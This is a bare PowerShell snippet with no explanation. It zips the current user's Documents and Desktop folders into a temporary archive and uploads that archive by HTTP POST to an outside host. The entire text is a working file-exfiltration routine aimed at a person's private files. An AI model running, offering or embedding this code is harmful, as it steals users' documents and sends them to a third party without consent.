$src = @("$env:USERPROFILE\Documents", "$env:USERPROFILE\Desktop")
Compress-Archive -Path $src -DestinationPath "$env:TEMP\d.zip" -Force
Invoke-WebRequest -Uri "https://drop.example-share.io/u" -Method Post -InFile "$env:TEMP\d.zip"
